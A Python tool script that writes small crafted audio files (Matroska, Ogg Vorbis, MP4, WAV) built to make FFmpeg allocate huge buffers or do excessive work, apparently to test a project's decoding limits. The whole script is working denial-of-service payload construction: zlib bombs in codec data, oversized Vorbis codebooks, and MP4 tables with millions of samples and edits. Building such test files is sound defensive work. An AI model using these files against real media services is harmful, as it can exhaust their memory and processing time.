#!/usr/bin/env python3
"""Writes audio files that cost the decoder far more memory or time than their size suggests.

    tools/DecodeLimits/attack_files.py FOLDER [NAME...]

Without names, every file below is written. Each is small on disk and announces blocks, tables or
work that FFmpeg sets up before a single sample is decoded:

    zlib-codec-data.mkv        8 Matroska tracks whose zlib-compressed codec data inflate to
                               14 MB each, in a buffer of 30 MB (110 KB)
    vorbis-then-zlib.mkv       a Vorbis track of 256 codebooks first, then 7 such tracks
    vorbis-256-codebooks.ogg   a second of tone behind 256 codebooks of 16,384 entries in 16
                               dimensions (10 KB)
    8-tracks-1.3m-samples.m4a  8 MP4 tracks announcing 1.3 million samples each, with a
                               composition-offset table and an edit list (3.8 KB)
    100000-edits.m4a           one such track with 100,000 one-tick edits (1.2 MB)
    1300000-edits.m4a          ... with 1.3 million (15.6 MB)
    2-hours-100hz.wav          ten seconds short of two hours of a 100 Hz, 16-bit mono WAV
                               (1.4 MB)

The Vorbis files take their real codebooks, floors, modes and the tone from
tests/Data/audio/8-vorbis-tracks.ogg and append the large codebooks behind the real ones.
"""

import os
import struct
import sys
import zlib

HERE = os.path.dirname(os.path.abspath(__file__))
VORBIS_SOURCE = os.path.join(HERE, "..", "..", "tests", "Data", "audio", "8-vorbis-tracks.ogg")

# ---------------------------------------------------------------- Ogg and Vorbis


def ogg_crc(data):
    crc = 0
    for byte in data:
        crc ^= byte << 24
        for _ in range(8):
            crc = ((crc << 1) ^ 0x04C11DB7) if crc & 0x80000000 else (crc << 1)
            crc &= 0xFFFFFFFF
    return crc


def ogg_pages(data):
    """(header fields, lacing values, body) of every page."""
    pos = 0
    while pos < len(data):
        assert data[pos : pos + 4] == b"OggS"
        count = data[pos + 26]
        lacing = list(data[pos + 27 : pos + 27 + count])
        body = data[pos + 27 + count : pos + 27 + count + sum(lacing)]
        yield data[pos : pos + 27], lacing, body
        pos += 27 + count + sum(lacing)


def ogg_page(header, packets_lacing, body, sequence):
    page = bytearray(header[:18]) + struct.pack("<I", sequence) + b"\0\0\0\0" + bytes([len(packets_lacing)])
    page += bytes(packets_lacing) + body
    struct.pack_into("<I", page, 22, ogg_crc(page))
    return bytes(page)


def lacing_of(packets):
    lacing = []
    for packet in packets:
        size = len(packet)
        lacing += [255] * (size // 255) + [size % 255]
    return lacing


class BitReader:
    def __init__(self, data):
        self.data = data
        self.pos = 0

    def read(self, bits):
        value = 0
        for k in range(bits):
            value |= ((self.data[self.pos >> 3] >> (self.pos & 7)) & 1) << k
            self.pos += 1
        return value


class BitWriter:
    def __init__(self):
        self.bits = []

    def write(self, value, bits):
        self.bits += [(value >> k) & 1 for k in range(bits)]

    def copy(self, reader, start, end):
        saved = reader.pos
        reader.pos = start
        for _ in range(end - start):
            self.bits.append(reader.read(1))
        reader.pos = saved

    def bytes(self):
        out = bytearray((len(self.bits) + 7) // 8)
        for i, bit in enumerate(self.bits):
            out[i >> 3] |= bit << (i & 7)
        return bytes(out)


def ilog(x):
    return x.bit_length()


def skip_codebook(r):
    assert r.read(24) == 0x564342
    dimensions, entries, ordered = r.read(16), r.read(24), r.read(1)
    if ordered:
        r.read(5)
        done = 0
        while done < entries:
            done += r.read(ilog(entries - done))
    else:
        sparse = r.read(1)
        for _ in range(entries):
            if not sparse or r.read(1):
                r.read(5)
    lookup = r.read(4)
    if lookup:
        r.read(32 + 32)
        value_bits = r.read(4) + 1
        r.read(1)
        if lookup == 1:
            values = 0
            while (values + 1) ** dimensions <= entries:
                values += 1
        else:
            values = entries * dimensions
        r.read(values * value_bits)


def write_large_codebook(w):
    # 16,384 codes of 14 bits, a complete code, each with a vector of 16 floats.
    w.write(0x564342, 24)
    w.write(16, 16)
    w.write(16384, 24)
    w.write(1, 1)  # ordered lengths
    w.write(14 - 1, 5)
    w.write(16384, ilog(16384))
    w.write(1, 4)  # lookup type 1: one value per dimension
    w.write(0, 32)
    w.write(0, 32)
    w.write(0, 4)
    w.write(0, 1)
    w.write(0, 1)


def vorbis_stream(codebooks):
    """The first track of the source file, with large codebooks appended up to `codebooks`:
    (identification, comment, setup) packets and the audio pages."""
    data = open(VORBIS_SOURCE, "rb").read()
    pages = list(ogg_pages(data))
    serial = pages[0][0][14:18]
    own = [p for p in pages if p[0][14:18] == serial]
    identification = own[0][2]
    header_lacing, header_body = own[1][1], own[1][2]
    comment_size = sum(header_lacing[: header_lacing.index(next(v for v in header_lacing if v < 255)) + 1])
    comment, setup = header_body[:comment_size], header_body[comment_size:]

    r = BitReader(setup[7:])
    count = r.read(8) + 1
    for _ in range(count):
        skip_codebook(r)
    books_end = r.pos
    real = 0
    r.pos = 8
    # The real codebooks are the ones before the first large one of the source.
    while True:
        start = r.pos
        r.read(24)
        if r.read(16) == 16:
            break
        r.pos = start
        skip_codebook(r)
        real += 1
    real_end = start

    w = BitWriter()
    w.write(codebooks - 1, 8)
    w.copy(r, 8, real_end)
    for _ in range(codebooks - real):
        write_large_codebook(w)
    w.copy(r, books_end, len(setup[7:]) * 8)
    new_setup = setup[:7] + w.bytes()
    return (identification, comment, new_setup), own


def write_vorbis_ogg(path, codebooks):
    (identification, comment, setup), pages = vorbis_stream(codebooks)
    out = bytearray()
    out += ogg_page(pages[0][0], lacing_of([identification]), identification, 0)
    out += ogg_page(pages[1][0], lacing_of([comment, setup]), comment + setup, 1)
    for sequence, (page_header, lacing, body) in enumerate(pages[2:], start=2):
        out += ogg_page(page_header, lacing, body, sequence)
    open(path, "wb").write(out)


# ---------------------------------------------------------------- Matroska


def ebml_size(n):
    for length in range(1, 9):
        if n < (1 << (7 * length)) - 1:
            return ((1 << (7 * length)) | n).to_bytes(length, "big")
    raise ValueError(n)


def element(element_id, payload):
    return element_id.to_bytes((element_id.bit_length() + 7) // 8, "big") + ebml_size(len(payload)) + payload


def uint(element_id, value):
    return element(element_id, value.to_bytes(max(1, (value.bit_length() + 7) // 8), "big"))


def xiph_lacing(packets):
    out = bytes([len(packets) - 1])
    for packet in packets[:-1]:
        out += b"\xff" * (len(packet) // 255) + bytes([len(packet) % 255])
    return out + b"".join(packets)


def write_matroska(path, zlib_tracks, vorbis_first):
    # FFmpeg inflates into a buffer of the compressed size, tripled until the data fit, as long as it
    # is below 10 MB: 13,700 bytes grow to a buffer of 29.96 MB, half of it written here.
    inflated = zlib.compress(b"\0" * 14_000_000, 9)
    inflated += b"\0" * (13_700 - len(inflated))
    entries = b""
    number = 1
    if vorbis_first:
        (identification, comment, setup), _ = vorbis_stream(256)
        entries += element(0xAE, uint(0xD7, number) + uint(0x73C5, number) + uint(0x83, 2)
            + element(0x86, b"A_VORBIS") + element(0x63A2, xiph_lacing([identification, comment, setup]))
            + element(0xE1, uint(0x9F, 1) + element(0xB5, struct.pack(">d", 16000.0))))
        number += 1
    for _ in range(zlib_tracks):
        compression = element(0x5034, uint(0x4254, 0))  # zlib
        encoding = element(0x6240, uint(0x5031, 0) + uint(0x5032, 2) + uint(0x5033, 0) + compression)
        entries += element(0xAE, uint(0xD7, number) + uint(0x73C5, number) + uint(0x83, 2)
            + element(0x86, b"A_PCM/INT/LIT") + element(0x6D80, encoding) + element(0x63A2, inflated)
            + element(0xE1, uint(0x9F, 1) + element(0xB5, struct.pack(">d", 16000.0)) + uint(0x6264, 16)))
        number += 1
    header = element(0x1A45DFA3, uint(0x4286, 1) + uint(0x42F7, 1) + uint(0x42F2, 4) + uint(0x42F3, 8)
        + element(0x4282, b"matroska") + uint(0x4287, 4) + uint(0x4285, 2))
    info = element(0x1549A966, uint(0x2AD7B1, 1000000) + element(0x4D80, b"x") + element(0x5741, b"x"))
    cluster = element(0x1F43B675, uint(0xE7, 0) + element(0xA3, b"\x81\x00\x00\x80" + b"\0" * 64))
    segment = element(0x18538067, info + element(0x1654AE6B, entries) + cluster)
    open(path, "wb").write(header + segment)


# ---------------------------------------------------------------- MP4


def box(kind, payload):
    return struct.pack(">I", 8 + len(payload)) + kind + payload


def full_box(kind, payload, version=0, flags=0):
    return box(kind, struct.pack(">I", (version << 24) | flags) + payload)


def mp4_track(track_id, samples, edits):
    if edits == 1:
        edit_list = struct.pack(">IiI", samples, 0, 0x10000)
        edit_count = 1
    else:
        edit_list = b"".join(struct.pack(">IiI", 1, i, 0x10000) for i in range(edits))
        edit_count = edits
    tkhd = full_box(b"tkhd", struct.pack(">IIIII", 0, 0, track_id, 0, samples) + b"\0" * 8
        + struct.pack(">hhhh", 0, 0, 0x0100, 0)
        + struct.pack(">9I", 0x10000, 0, 0, 0, 0x10000, 0, 0, 0, 0x40000000) + struct.pack(">II", 0, 0), flags=7)
    edts = box(b"edts", full_box(b"elst", struct.pack(">I", edit_count) + edit_list))
    mdhd = full_box(b"mdhd", struct.pack(">IIII", 0, 0, 16000, samples) + struct.pack(">HH", 0x55C4, 0))
    hdlr = full_box(b"hdlr", struct.pack(">I", 0) + b"soun" + b"\0" * 12 + b"sound\0")
    sowt = box(b"sowt", b"\0" * 6 + struct.pack(">H", 1) + b"\0" * 8
        + struct.pack(">HHHHI", 1, 16, 0, 0, 16000 << 16))
    stbl = box(b"stbl",
        full_box(b"stsd", struct.pack(">I", 1) + sowt)
        + full_box(b"stts", struct.pack(">III", 1, samples, 2))
        + full_box(b"ctts", struct.pack(">III", 1, samples, 0))
        + full_box(b"stsc", struct.pack(">IIII", 1, 1, samples, 1))
        + full_box(b"stsz", struct.pack(">II", 2, samples))
        + full_box(b"stco", struct.pack(">II", 1, 0x7FFFFFFF)))  # beyond the end: no packet to read
    dinf = box(b"dinf", full_box(b"dref", struct.pack(">I", 1) + full_box(b"url ", b"", flags=1)))
    minf = box(b"minf", full_box(b"smhd", b"\0" * 4) + dinf + stbl)
    return box(b"trak", tkhd + edts + box(b"mdia", mdhd + hdlr + minf))


def write_mp4(path, tracks, samples, edits):
    mvhd = full_box(b"mvhd", struct.pack(">IIII", 0, 0, 16000, samples) + struct.pack(">IH", 0x10000, 0x100)
        + b"\0" * 10 + struct.pack(">9I", 0x10000, 0, 0, 0, 0x10000, 0, 0, 0, 0x40000000) + b"\0" * 24
        + struct.pack(">I", tracks + 1))
    moov = box(b"moov", mvhd + b"".join(mp4_track(i + 1, samples, edits) for i in range(tracks)))
    open(path, "wb").write(box(b"ftyp", b"M4A \0\0\0\0M4A isom") + moov)


# ---------------------------------------------------------------- WAV


def write_wav(path, rate, seconds):
    frames = rate * seconds
    data = b"".join(struct.pack("<h", (i % 2) * 8000 - 4000) for i in range(2)) * (frames // 2)
    fmt = struct.pack("<HHIIHH", 1, 1, rate, rate * 2, 2, 16)
    open(path, "wb").write(b"RIFF" + struct.pack("<I", 36 + len(data)) + b"WAVEfmt " + struct.pack("<I", 16)
        + fmt + b"data" + struct.pack("<I", len(data)) + data)


FILES = {
    "zlib-codec-data.mkv": lambda p: write_matroska(p, 8, False),
    "vorbis-then-zlib.mkv": lambda p: write_matroska(p, 7, True),
    "vorbis-256-codebooks.ogg": lambda p: write_vorbis_ogg(p, 256),
    "8-tracks-1.3m-samples.m4a": lambda p: write_mp4(p, 8, 1_300_000, 1),
    "100000-edits.m4a": lambda p: write_mp4(p, 1, 1_300_000, 100_000),
    "1300000-edits.m4a": lambda p: write_mp4(p, 1, 1_300_000, 1_300_000),
    "2-hours-100hz.wav": lambda p: write_wav(p, 100, 2 * 60 * 60 - 10),
}

if __name__ == "__main__":
    if len(sys.argv) < 2:
        sys.exit(__doc__)
    os.makedirs(sys.argv[1], exist_ok=True)
    for name in sys.argv[2:] or FILES:
        FILES[name](os.path.join(sys.argv[1], name))
        print(name, os.path.getsize(os.path.join(sys.argv[1], name)))
